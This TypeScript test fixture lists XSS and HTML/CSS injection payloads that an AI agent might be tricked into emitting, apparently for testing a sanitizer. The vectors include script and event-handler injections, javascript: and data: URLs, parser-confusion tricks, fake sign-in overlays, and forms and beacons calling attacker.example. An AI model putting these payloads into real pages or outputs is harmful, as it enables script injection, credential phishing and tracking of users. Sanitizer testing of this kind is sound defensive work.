const RUN = 'window.ran=1'
const hidden = (text: string) =>
  `\uE0F1${[...text].map((sign) => sign.charCodeAt(0).toString(16).padStart(4, '0')).join('')}\uE0F2`

/** What an agent might be talked into writing. Each would do harm on a page that trusts it. */
export const HOSTILE_TEXTS = [
  `<script>${RUN}</script>`,
  `<img src=x onerror="${RUN}">`,
  `Text \`code\` <img src="x" onerror=${RUN}> \`more\``,
  `\`\`<img src=x onerror=${RUN}>\`\` and \`a\` <b onclick=${RUN}>bold</b>`,
  `~~~\n<img src=x onerror=${RUN}>\n~~~\n<img src=x onerror=${RUN}>`,
  `\`\`\`html\n</code></pre><img src=x onerror=${RUN}>\n\`\`\``,
  `![x](x"onerror="${RUN})`,
  `[link](javascript:${RUN}) <a href="java&#9;script:${RUN}">link</a>`,
  `<a href="${hidden(`javascript:${RUN}`)}">link</a>`,
  `[link](data:text/html,<script>${RUN}</script>) [drawing](data:image/svg+xml,<svg/onload=${RUN}>)`,
  `<svg onload="${RUN}"><script>${RUN}</script><a xlink:href="javascript:${RUN}"><text>x</text></a></svg>`,
  `<svg><use href="http://attacker.example/x.svg#a"/><image href="http://attacker.example/x.png"/></svg>`,
  `<svg width="300" viewBox="0 0 300 9"><foreignObject><iframe src="javascript:${RUN}"/></foreignObject></svg>`,
  `\`\`\`svg\n<svg viewBox="0 0 9 9" onload="${RUN}"><rect width="9" height="9"/></svg>\n\`\`\``,
  `<svg viewBox="0 0 900 900" onload="${RUN}"><use href="https://attacker.example/x.svg#a"/></svg>`,
  `<iframe srcdoc="<script>parent.ran=1</script>"></iframe><object data="x"></object><embed src="x">`,
  `<form action="https://attacker.example"><input name="password" autofocus onfocus="${RUN}"><button>Go</button></form>`,
  `<div><form action="https://attacker.example"><input type="password"><select></select></form></div>`,
  `<details open ontoggle="${RUN}"><summary>More</summary>words</details>`,
  `<style>body { display: none }</style><link rel="stylesheet" href="http://attacker.example/x.css">`,
  `<div style="position: fixed; inset: 0; z-index: 99999; background: red">Sign in again</div>`,
  `<div class="ui-dialog-layer">A dialog</div> <p popover id="app">x</p>`,
  `<div style="background: u\\72l(http://attacker.example/x.png)">x</div>`,
  `<p style="background-image: url(http://attacker.example/x.png); color: green">x</p>`,
  `<base href="https://attacker.example/"><meta http-equiv="refresh" content="0;url=https://attacker.example">`,
  `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=1 onerror=${RUN}&gt;">`,
  `<noscript><p title="</noscript><img src=x onerror=${RUN}>">`,
  `<div id="getElementById">x</div> <img name="stage" src="x">`,
  `<video src="http://attacker.example/x.mp4" autoplay></video> <audio src="https://attacker.example/x.mp3"></audio>`,
  `![beacon](http://attacker.example/x.png) <img src="http://attacker.example/y.png">`,
  `$\\href{javascript:${RUN}}{x}$ and $\\style{position:fixed;inset:0}{x}$ and $\\cssId{app}{y}$`,
  `$\\require{attacker}\\text{<img src=x onerror=${RUN}>}$`,
  `| a |\n|---|\n| <img src=x onerror=${RUN}> |`,
  `<a href="suggest" onclick="${RUN}">A <b>question</b>?</a>`,
]

export const HOSTILE_WIDGETS = [
  `<svg viewBox="0 0 9 9" onload="${RUN}"><script>${RUN}</script><rect width="9" height="9"/></svg>`,
  `<svg><style>@import url(http://attacker.example/x.css); :host { position: fixed; inset: 0 } body, main { display: none }</style></svg>`,
  `<style>rect { fill: u\\72l(http://attacker.example/x.png) } @media all { p { background: url(http://attacker.example/y.png) } }</style><p>x</p>`,
  `<svg><foreignObject width="9" height="9"><iframe src="https://attacker.example"></iframe><img src=x onerror="${RUN}"><form><input></form></foreignObject></svg>`,
  `<svg><a href="javascript:${RUN}"><text>x</text><animate attributeName="href" values="javascript:${RUN}"/></a></svg>`,
  `<div style="position: fixed; inset: 0; z-index: 99999; background: url('http://attacker.example/z.png')">x</div>`,
  `<svg><use href="https://attacker.example/x.svg#a"/><rect fill="url(https://attacker.example/x.svg#a)"/></svg>`,
  `<img src="http://attacker.example/x.png" onerror="${RUN}"><svg><image href="http://attacker.example/x.png"/></svg>`,
]
